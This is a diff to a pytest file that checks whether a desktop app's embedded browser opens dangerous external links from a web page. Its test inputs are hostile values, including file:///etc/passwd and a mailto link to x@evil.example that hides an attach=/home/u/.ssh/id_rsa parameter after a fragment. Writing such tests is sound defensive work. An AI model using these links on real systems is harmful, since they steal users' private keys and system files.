@@ -97,14 +97,18 @@ def test_internal_links_navigate_in_place(desktop, studio):
 
 
 # The engine itself blocks file: links from a web page before asking; window.open does ask.
+# Mail programs that split the raw text on "&" find a header after the fragment too.
 @pytest.mark.parametrize("script", [
     "window.open('file:///etc/passwd');",
     "location.href = 'smb://server.example/share';",
     "document.getElementById('go').click();",
+    "document.getElementById('fragment').click();",
 ])
 def test_unsafe_external_urls_go_nowhere(desktop, studio, script):
     app = run_scenario(desktop, studio, script + then_sentinel(200),
-                       '<a id="go" href="mailto:estudio@tarvorecords.es?attach=/etc/passwd">go</a>')
+                       '<a id="go" href="mailto:estudio@tarvorecords.es?attach=/etc/passwd">go</a>'
+                       '<a id="fragment" href="mailto:x@evil.example?subject=hola'
+                       '#&attach=/home/u/.ssh/id_rsa">go</a>')
     assert opened_until_sentinel(desktop) == []
     assert app.running()
     app.quit()
